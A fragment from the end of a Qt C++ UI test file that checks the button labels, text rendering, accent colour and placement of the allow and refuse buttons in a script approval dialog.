        QCOMPARE(button->text(), catalogue.t(key));
        QVERIFY(panel->rect().contains(rectIn(panel, button)));
        // Its text is drawn on its face.
        QVERIFY2(inkPixels(picture, rectIn(&host, button).adjusted(6, 6, -6, -6)) > 20, qPrintable(key));
    }
    // The answer that runs the command is the primary one, in the accent colour.
    const QColor face = commonestColour(
        picture, rectIn(&host, dialog->button(ScriptApprovalDialog::allowButton)).adjusted(4, 4, -4, -4));
    QVERIFY2(qAbs(face.hue() - Theme::accent.hue()) < 12 && face.hsvSaturation() > 100,
             qPrintable(face.name()));
    QVERIFY(dialog->button(ScriptApprovalDialog::allowButton)->x() >
            dialog->button(ScriptApprovalDialog::refuseButton)->x());
}

QTEST_MAIN(TestAlarmPopupViews)
#include "tst_alarm_popup_views.moc"
